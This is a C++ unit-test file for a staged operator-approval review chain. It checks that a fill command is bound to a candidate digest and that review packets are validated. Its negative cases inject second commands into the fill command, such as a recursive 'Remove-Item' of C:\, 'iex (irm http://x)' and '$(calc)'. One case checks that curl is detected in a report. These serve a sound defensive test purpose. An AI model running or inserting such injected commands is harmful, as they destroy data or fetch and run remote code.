// The review chain's first three stages on small evidence trees: the proposal's identifiers
// and fill command, the review's nine checks, the review preflight's reading and checks, and
// the one known form a command must have to count as bound to the candidate digest.
#include "internal/sequenceux/approval_review_chain.h"

#include <gtest/gtest.h>

#include "internal/evidencekit/sums.h"
#include "internal/platform/hashing.h"
#include "internal/sequenceux/sequence_fixture.h"
#include "internal/testsupport/testsupport.h"

namespace sequenceux {
namespace {

using namespace testutil;
using testsupport::TempDir;
using Strings = std::vector<std::string>;

// A fixed time makes the identifiers predictable, because the proposal stage puts this time into
// each of them in the form of kStamp.
const timeutil::Time kAt = timeutil::Time::fromUnix(1781000000);  // 2026-06-09T10:13:20Z
const char* const kStamp = "20260609T101320Z";
// Has the length of a SHA-256 digest in hex without being the digest of a file, which is enough
// for tests that only compare commands.
const std::string kDigest(64, 'a');

// The prefixes and their order are those the proposal stage uses. The return value is filled by
// position, so the order must follow the members of FillIdentifiers.
FillIdentifiers ids(const std::string& tail) {
  return {"op-" + tail, "guard-" + tail, "quorum-" + tail, "rollback-" + tail, "revoke-" + tail, "freeze-" + tail};
}

// Writes deploy-logs/<folder>/<name> and a manifest over the folder's files.
std::string frozen(const TempDir& t, const std::string& folder, const std::string& name, const std::string& text) {
  // The report has to be written before the manifest, which digests what is in the folder at that
  // moment. Calling this again for the same folder replaces the report and seals it anew.
  const std::string path = t.write("deploy-logs/" + folder + "/" + name, text);
  EXPECT_FALSE(evidencekit::writeStrictTopLevelSums(testsupport::heldDir(platform::dirName(path))));
  return path;
}

std::string statusReport(const std::string& word) { return "# Report\n\nstatus: " + word + "\n"; }

// The three inputs besides the proposal, each at the word the review needs.
void readyInputs(const TempDir& t) {
  // Each input has its own accepted word. The handoff is right when it says
  // BLOCKED_READY_FOR_OPERATOR_INPUT, and a PASS there is refused in a later test.
  frozen(t, "era69-operator-action-preflight-1", "ERA69_OPERATOR_ACTION_PREFLIGHT_REPORT.md", statusReport("PASS"));
  frozen(t, "era69-operator-approval-preflight-1", "ERA69_OPERATOR_APPROVAL_PREFLIGHT_REPORT.md",
         statusReport("READY_FOR_OPERATOR_SCOPE_COMMIT"));
  frozen(t, "era69-era88-operator-handoff-1", "ERA69_ERA88_OPERATOR_HANDOFF.md",
         statusReport("BLOCKED_READY_FOR_OPERATOR_INPUT"));
}

// A proposal report written by hand, its fill command as given.
void proposalReport(const TempDir& t, const std::string& fill, const std::string& word = "READY_FOR_OPERATOR_REVIEW") {
  // Only the report and its manifest are written, without the proposal's JSON. That suffices
  // because the review takes the status, the operator approval ID and the fill command from the
  // report lines.
  frozen(t, "era69-operator-approval-id-proposal-1", "ERA69_OPERATOR_APPROVAL_ID_PROPOSAL_REPORT.md",
         "# P\n\nstatus: " + word + "\n\n## Proposed IDs\n\noperator_approval_id: op-x\n\n## Review State\n\n"
         "fill_command: " + fill + "\n");
}

// ---- the one known form ----

TEST(BoundCommand, OnlyTheOneKnownForm) {
  // The tail mixes digits, letters, a hyphen, a dot and an underscore, so the accepted case covers
  // the kinds of character an identifier may hold here.
  const std::string good = boundFillCommand(kDigest, ids("0123-x.y_z"));
  // Typed out by hand for the last case, whose angle-bracket identifiers must be refused even
  // though the rest follows the known form.
  const std::string head = ".\\tools\\tavrinctl.exe sequence era69-operator-approval-inputs-fill-freeze --root . ";
  // Most rows change the good command in one place. Blanks, a tab or a line break around it are
  // ignored, but inside it the text must match exactly. The digest must be equal as a whole: its
  // first 63 characters are not enough, and an empty digest binds nothing. The word <sha256> is
  // accepted as a digest when both sides carry it.
  struct Case {
    const char* what;
    std::string command;
    std::string digest;
    bool bound;
  } cases[] = {
      {"the fill command", good, kDigest, true},
      {"blanks around it", "  " + good + "\t\n", kDigest, true},
      {"the placeholder as the digest", boundFillCommand("<sha256>", ids("missing-sha-1")), "<sha256>", true},
      {"another digest", good, std::string(64, 'b'), false},
      {"a digest cut short", good, kDigest.substr(0, 63), false},
      {"no digest given", good, "", false},
      {"a command after it", good + "; Remove-Item -Recurse C:\\", kDigest, false},
      {"a command after a line break", good + "\ncalc.exe", kDigest, false},
      {"a command before it", "calc.exe; " + good, kDigest, false},
      {"two blanks inside", textutil::replaceAll(good, " --quorum-id", "  --quorum-id"), kDigest, false},
      {"two backslashes", textutil::replaceAll(good, ".\\tools\\", ".\\\\tools\\\\"), kDigest, false},
      {"an identifier with a blank", boundFillCommand(kDigest, ids("a b")), kDigest, false},
      {"an identifier with a dollar", boundFillCommand(kDigest, ids("a$(calc)")), kDigest, false},
      {"an empty identifier", boundFillCommand(kDigest, {"op-1", "g-1", "", "rb-1", "rv-1", "ef-1"}), kDigest, false},
      {"the switches missing", good.substr(0, good.find(" --approve")), kDigest, false},
      {"another root", textutil::replaceAll(good, "--root . ", "--root C:\\ "), kDigest, false},
      {"the template's placeholders", head + "--candidate-scope-sha256 " + kDigest +
                                          " --operator-approval-id <id> --guardian-validation-id <id> --quorum-id "
                                          "<id> --rollback-plan-id <id> --revocation-plan-id <id> "
                                          "--emergency-freeze-id <id> --approve --execute-switch "
                                          "--commit-approved-scope",
       kDigest, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(commandBoundTo(c.command, c.digest), c.bound);
  }
}

// ---- the approval ID proposal ----

TEST(ApprovalIDProposal, IdentifiersAndFillCommand) {
  TempDir t;
  const std::string candidate = readyCandidate();
  // The file must hold exactly the text that is digested below, since the expected identifiers and
  // command are derived from that digest.
  t.write(kCandidateRel, candidate);
  const std::string digest = platform::sha256Hex(candidate);
  const OperatorApprovalIDProposal p = BuildOperatorApprovalIDProposal(t.path(), kAt);
  EXPECT_EQ(p.status, "READY_FOR_OPERATOR_REVIEW");
  EXPECT_EQ(p.candidateScopeSHA256, digest);
  // The tail is the first 12 digits of the candidate digest, a hyphen and the time stamp. The
  // identifiers therefore change with the candidate as well as with the time.
  const std::string tail = digest.substr(0, 12) + "-" + kStamp;
  EXPECT_EQ(p.ids.operatorApprovalID, "op-" + tail);
  EXPECT_EQ(p.ids.emergencyFreezeID, "freeze-" + tail);
  // The expected command is written out and not built with boundFillCommand, so an error in that
  // helper cannot hide itself here.
  EXPECT_EQ(p.fillCommand,
            ".\\tools\\tavrinctl.exe sequence era69-operator-approval-inputs-fill-freeze --root . "
            "--candidate-scope-sha256 " + digest + " --operator-approval-id op-" + tail +
                " --guardian-validation-id guard-" + tail + " --quorum-id quorum-" + tail +
                " --rollback-plan-id rollback-" + tail + " --revocation-plan-id revoke-" + tail +
                " --emergency-freeze-id freeze-" + tail + " --approve --execute-switch --commit-approved-scope");
  // Ties the two halves together: what the proposal stage writes must be accepted by the check
  // that later stages apply.
  EXPECT_TRUE(commandBoundTo(p.fillCommand, digest));
  EXPECT_TRUE(p.findings.empty());
  // The key order is part of the record's form. This record calls its counter
  // runtime_write_operations, where the ready gate's record says write_operations.
  EXPECT_EQ(keysOf(p.toJSON()),
            (Strings{"schema", "created_utc", "status", "root", "candidate_scope_sha256", "operator_approval_id",
                     "guardian_validation_id", "quorum_id", "rollback_plan_id", "revocation_plan_id",
                     "emergency_freeze_id", "approval_granted", "approved_scope_written", "operator_must_review",
                     "fill_command", "network_contact_performed", "live_run_performed", "runtime_write_operations",
                     "automatic_admissions", "public_exposure", "bridge_control_mode", "ai_direct_mutation",
                     "findings"}));

  evidencekit::FreezeResult<OperatorApprovalIDProposal> r;
  ASSERT_FALSE(evidencekit::freeze(approvalIDProposalStage(), t.path(), t.at("out"), kAt, r));
  // This stage prints plain key lines, without the leading hyphen that the ready gate's report
  // uses. The findings are still a hyphen list, with none as its only entry when empty.
  EXPECT_EQ(testsupport::readAll(r.paths.reportPath),
            "# Tavrin Era69 Operator Approval ID Proposal\n\nstatus: READY_FOR_OPERATOR_REVIEW\n"
            "created_utc: 2026-06-09T10:13:20Z\n\n## Proposed IDs\n\ncandidate_scope_sha256: " + digest +
                "\noperator_approval_id: op-" + tail + "\nguardian_validation_id: guard-" + tail +
                "\nquorum_id: quorum-" + tail + "\nrollback_plan_id: rollback-" + tail +
                "\nrevocation_plan_id: revoke-" + tail + "\nemergency_freeze_id: freeze-" + tail +
                "\n\n## Review State\n\napproval_granted: false\napproved_scope_written: false\n"
                "operator_must_review: true\nfill_command: " + p.fillCommand +
                "\n\n## Boundaries\n\nnetwork_contact_performed: false\nlive_run_performed: false\n"
                "runtime_write_operations: 0\nautomatic_admissions: 0\npublic_exposure: false\n"
                "bridge_control_mode: false\nai_direct_mutation: false\n\n## Findings\n\n- none\n");
  EXPECT_EQ(r.paths.outputDir, t.at("out"));
  // The listing is exact, so an extra file left in the output directory fails the test as surely
  // as a missing one.
  EXPECT_EQ(testsupport::names(t.at("out")),
            (Strings{"ERA69_OPERATOR_APPROVAL_ID_PROPOSAL.json", "ERA69_OPERATOR_APPROVAL_ID_PROPOSAL_REPORT.md",
                     "SHA256SUMS.txt", "connection-log-era69-operator-approval-id-proposal.tsv"}));
}

TEST(ApprovalIDProposal, WithoutACandidate) {
  TempDir t;
  evidencekit::FreezeResult<OperatorApprovalIDProposal> r;
  // A blocked proposal is still frozen without an error: the missing candidate is told in the
  // record and not as a failed write.
  ASSERT_FALSE(evidencekit::freeze(approvalIDProposalStage(), t.path(), t.at("out"), kAt, r));
  const OperatorApprovalIDProposal& p = r.record;
  EXPECT_EQ(p.status, "BLOCKED_CANDIDATE_SCOPE_MISSING");
  EXPECT_EQ(p.findings, Strings{"candidate scope SHA unavailable"});
  // With no digest to shorten, missing-sha takes the place of the 12 digits, giving
  // op-missing-sha-20260609T101320Z.
  EXPECT_EQ(p.ids.operatorApprovalID, std::string("op-missing-sha-") + kStamp);
  EXPECT_TRUE(textutil::contains(p.fillCommand, "--candidate-scope-sha256 <sha256> --operator-approval-id"));
  const std::string json = testsupport::readAll(r.paths.jsonPath);
  // The JSON writer escapes the angle brackets, so the placeholder must be looked for in its
  // escaped form here, while the fill command in the record has it plain.
  EXPECT_TRUE(textutil::contains(json, "\"candidate_scope_sha256\": \"\\u003csha256\\u003e\"")) << json;
  EXPECT_TRUE(textutil::hasSuffix(testsupport::readAll(r.paths.reportPath),
                                  "\n## Findings\n\n- candidate scope SHA unavailable\n"));
}

// ---- the approval review ----

TEST(ApprovalReview, OnlyTheCandidate) {
  TempDir t;
  t.write(kCandidateRel, readyCandidate());
  const OperatorApprovalReview r = BuildOperatorApprovalReview(t.path(), kAt);
  EXPECT_EQ(r.status, "BLOCKED_OPERATOR_REVIEW_INCOMPLETE");
  // Seven of the nine checks fail. The other two hold: the candidate can be digested, and no
  // canonical scope exists yet. A missing proposal fails four checks on its own, because its
  // command, its identifier, its status and the binding are judged separately.
  EXPECT_EQ(r.findings, (Strings{"proposal fill command missing", "proposed operator approval ID missing",
                                 "approval ID proposal is not ready",
                                 "proposal fill command is not bound to candidate scope SHA",
                                 "operator action preflight is not PASS",
                                 "operator approval preflight is not ready for scope commit",
                                 "operator handoff is not ready for operator input"}));
  // The loop goes over pointers so that the four members are read in place, and a report that is
  // not there must give the same word for each input.
  for (const std::string* word : {&r.proposalStatus, &r.actionPreflightStatus, &r.approvalPreflightStatus,
                                  &r.handoffStatus})
    EXPECT_EQ(*word, "MISSING");
  EXPECT_EQ(r.proposalEvidence, "");
  // The canonical path is recorded although no file is there. Its presence in the record does not
  // mean that the scope exists.
  EXPECT_EQ(r.canonicalScopePath, platform::fromSlash(kCanonicalRel));
  EXPECT_FALSE(r.readyForOperatorDecision);
}

TEST(ApprovalReview, ReadyChainAndWhatBlocksIt) {
  TempDir base;
  const std::string candidate = readyCandidate();
  const std::string digest = platform::sha256Hex(candidate);
  // Bound to the digest of the candidate that each case writes, so cases using it unchanged fail
  // only for what their change does.
  const std::string fill = boundFillCommand(digest, ids("abc"));
  struct Case {
    const char* what;
    std::string proposalFill;  // "": the proposal stage's own freeze
    std::function<void(const TempDir&)> change;
    Strings findings;
  } cases[] = {
      {"the proposal frozen by its stage", "", nullptr, {}},
      {"a command after the fill command", fill + " ; iex (irm http://x)", nullptr,
       {"proposal fill command is not bound to candidate scope SHA"}},
      {"a command before it", "calc.exe && " + fill, nullptr,
       {"proposal fill command is not bound to candidate scope SHA"}},
      {"a proposal for another candidate", boundFillCommand(std::string(64, 'c'), ids("abc")), nullptr,
       {"proposal fill command is not bound to candidate scope SHA"}},
      {"a handoff that says PASS", fill,
       [](const TempDir& t) {
         // Freezes into the same folder as readyInputs, so the new manifest verifies and the
         // finding comes from the word PASS alone.
         frozen(t, "era69-era88-operator-handoff-1", "ERA69_ERA88_OPERATOR_HANDOFF.md", statusReport("PASS"));
       },
       {"operator handoff is not ready for operator input"}},
      {"a canonical scope", fill, [](const TempDir& t) { t.write(kCanonicalRel, "{}"); },
       {"canonical operator-approved scope already exists"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    TempDir t;
    t.write(kCandidateRel, candidate);
    // The inputs must be in place before a case makes its change, because some changes overwrite
    // one of them.
    readyInputs(t);
    std::string expectedNext = c.proposalFill;
    if (c.proposalFill.empty()) {
      evidencekit::FreezeResult<OperatorApprovalIDProposal> p;
      // The empty directory argument puts the packet in the stage's default place below the root,
      // where the review looks for it.
      ASSERT_FALSE(evidencekit::freeze(approvalIDProposalStage(), t.path(), "", kAt, p));
      expectedNext = p.record.fillCommand;
    } else {
      proposalReport(t, c.proposalFill);
    }
    if (c.change) c.change(t);
    const OperatorApprovalReview r = BuildOperatorApprovalReview(t.path(), kAt);
    EXPECT_EQ(r.findings, c.findings);
    EXPECT_EQ(r.status, c.findings.empty() ? "READY_FOR_OPERATOR_DECISION" : "BLOCKED_OPERATOR_REVIEW_INCOMPLETE");
    EXPECT_EQ(r.readyForOperatorDecision, c.findings.empty());
    // The review repeats the proposal's command even when it refuses it. Whoever reads nextCommand
    // has to look at the status first.
    EXPECT_EQ(r.nextCommand, expectedNext);
    EXPECT_EQ(r.proposalFillCommand, expectedNext);
  }
}

TEST(ApprovalReview, WithoutACandidateThePlaceholderStillBinds) {
  TempDir t;
  evidencekit::FreezeResult<OperatorApprovalIDProposal> p;
  ASSERT_FALSE(evidencekit::freeze(approvalIDProposalStage(), t.path(), "", kAt, p));
  readyInputs(t);
  const OperatorApprovalReview r = BuildOperatorApprovalReview(t.path(), kAt);
  // There is no finding about the binding: the proposal's command carries <sha256>, and that
  // matches the placeholder for the absent candidate. The review is still blocked, by the missing
  // digest and by the proposal's own status.
  EXPECT_EQ(r.findings, (Strings{"candidate scope SHA unavailable", "approval ID proposal is not ready"}));
}

// ---- the review preflight ----

// A review packet as the review stage freezes it, over a ready chain.
std::string readyPacket(const TempDir& t) {
  // The order follows the chain: the proposal needs the candidate's digest, and the review needs
  // the proposal and the other inputs on disk before it can be ready.
  t.write(kCandidateRel, readyCandidate());
  readyInputs(t);
  evidencekit::FreezeResult<OperatorApprovalIDProposal> p;
  // EXPECT is used because this helper returns a value, and the ASSERT macros only work in
  // functions that return void.
  EXPECT_FALSE(evidencekit::freeze(approvalIDProposalStage(), t.path(), "", kAt, p));
  evidencekit::FreezeResult<OperatorApprovalReview> r;
  EXPECT_FALSE(evidencekit::freeze(approvalReviewStage(), t.path(), "", kAt, r));
  // Checked here so that a chain that is not ready shows up at its source and not as puzzling
  // findings in the preflight cases.
  EXPECT_EQ(r.record.status, "READY_FOR_OPERATOR_DECISION");
  return r.paths.outputDir;
}

// Rewrites a packet file and, resealed, its manifest.
void rewrite(const std::string& dir, const std::string& name, const std::string& from, const std::string& to,
             bool reseal = true) {
  const std::string path = platform::join(dir, name);
  const std::string text = testsupport::readAll(path);
  // If the text were not found, the replacement would change nothing and the case would silently
  // test an untouched packet.
  ASSERT_TRUE(textutil::contains(text, from)) << from;
  ASSERT_FALSE(platform::writeFileAtomic(path, textutil::replaceAll(text, from, to), 0644));
  // With reseal the manifest matches the edited file, so the preflight must find the fault in the
  // content. Without it the manifest check has to notice the edit.
  if (reseal) {
    ASSERT_FALSE(evidencekit::writeStrictTopLevelSums(testsupport::heldDir(dir)));
  }
}

TEST(ApprovalReviewPreflight, NoPacket) {
  TempDir t;
  t.write(kCandidateRel, readyCandidate());
  const OperatorApprovalReviewPreflight p = BuildOperatorApprovalReviewPreflight(t.path(), kAt, "");
  EXPECT_EQ(p.reviewDir, "");
  // With no packet the directory is empty and the report is given by its bare file name.
  EXPECT_EQ(p.reviewReport, "ERA69_OPERATOR_APPROVAL_REVIEW_REPORT.md");
  // The checks do not stop at the first failure. An absent packet also fails the readiness, digest
  // and command checks, since there are no values to compare.
  EXPECT_EQ(p.findings, (Strings{"review SHA256SUMS verification failed or missing", "review JSON missing",
                                 "review report missing", "review packet is not ready for operator decision",
                                 "review candidate scope SHA does not match current candidate scope",
                                 "review next command is not bound to current candidate scope SHA"}));
}

TEST(ApprovalReviewPreflight, PacketsToFindings) {
  const char* const kJSON = "ERA69_OPERATOR_APPROVAL_REVIEW.json";
  const char* const kReport = "ERA69_OPERATOR_APPROVAL_REVIEW_REPORT.md";
  const char* const kFlag = "--commit-approved-scope";
  // The change gets the packet directory after the freeze. An empty function leaves the packet as
  // frozen and must give no findings.
  struct Case {
    const char* what;
    std::function<void(const std::string& dir)> change;
    Strings findings;
  } cases[] = {
      {"as frozen", nullptr, {}},
      {"a command after the next command",
       [&](const std::string& d) {
         // The closing quote in the search text ties the match to the end of a JSON string, so the
         // addition lands inside the value and the JSON stays valid.
         rewrite(d, kJSON, std::string(kFlag) + "\"", std::string(kFlag) + "; Start-Process x\"");
       },
       {"review next command is not bound to current candidate scope SHA"}},
      {"JSON changed after the freeze",
       [&](const std::string& d) { rewrite(d, kJSON, "\"approval_granted\": false", "\"approval_granted\": true", false); },
       {"review SHA256SUMS verification failed or missing", "review packet grants approval"}},
      {"a value of the wrong type",
       [&](const std::string& d) { rewrite(d, kJSON, "\"approval_granted\": false", "\"approval_granted\": \"no\""); },
       {"review JSON could not be parsed", "review packet is not ready for operator decision",
        "review candidate scope SHA does not match current candidate scope",
        "review next command is not bound to current candidate scope SHA"}},
      {"curl in the report, in any case",
       [&](const std::string& d) { rewrite(d, kReport, "## Boundaries", "see C:\\Tools\\CURL\\x\n\n## Boundaries"); },
       {"review packet references curl"}},
      {"the live runner in the report",
       [&](const std::string& d) {
         // Naming the runner's script anywhere in the report text is enough for the finding; it
         // need not be a full command.
         rewrite(d, kReport, "## Boundaries", "tavrin-era69-era72-first-live-readonly-canary.ps1\n\n## Boundaries");
       },
       {"review packet references live runner execution"}},
      {"a boundary flag set",
       [&](const std::string& d) { rewrite(d, kJSON, "\"automatic_admissions\": 0", "\"automatic_admissions\": 2"); },
       {"review packet boundary flags are not safe"}},
      {"a canonical scope recorded",
       [&](const std::string& d) {
         // The file itself is not created. The flag in the reviewed JSON is enough to block, so
         // the preflight trusts neither the tree nor the packet alone.
         rewrite(d, kJSON, "\"canonical_scope_present\": false", "\"canonical_scope_present\": true");
       },
       {"canonical operator-approved scope already exists"}},
  };
  // Each case gets a new tree and packet, so an edit made by one cannot reach the next. The
  // wrong-type case shows that one bad value rejects the JSON as a whole: the status, digest and
  // command findings follow, but none about granted approval.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    TempDir t;
    const std::string dir = readyPacket(t);
    if (c.change) c.change(dir);
    // Named by --review-dir and found as the newest: the same judgement.
    for (const std::string& given : {std::string(), dir}) {
      const OperatorApprovalReviewPreflight p = BuildOperatorApprovalReviewPreflight(t.path(), kAt, given);
      EXPECT_EQ(p.findings, c.findings);
      EXPECT_EQ(p.status, c.findings.empty() ? "PASS" : "BLOCKED_APPROVAL_REVIEW_PREFLIGHT");
      // The directory is recorded relative to the root in both passes, although the second one is
      // given the full path.
      EXPECT_EQ(p.reviewDir, trimRoot(t.path(), dir));
    }
  }
}

// The candidate changed after the review: the packet no longer matches nor binds.
TEST(ApprovalReviewPreflight, CandidateChangedSinceTheReview) {
  TempDir t;
  readyPacket(t);
  // Another scope_id changes the bytes and with them the digest, while the packet is left as
  // frozen.
  t.write(kCandidateRel, readyCandidate("\"scope_id\": \"s-2\""));
  const OperatorApprovalReviewPreflight p = BuildOperatorApprovalReviewPreflight(t.path(), kAt, "");
  // The manifest, the JSON and the ready status still hold, so only the two comparisons with the
  // current candidate fail. An intact packet is not enough once the candidate has moved on.
  EXPECT_EQ(p.findings, (Strings{"review candidate scope SHA does not match current candidate scope",
                                 "review next command is not bound to current candidate scope SHA"}));
}

}  // namespace
}  // namespace sequenceux
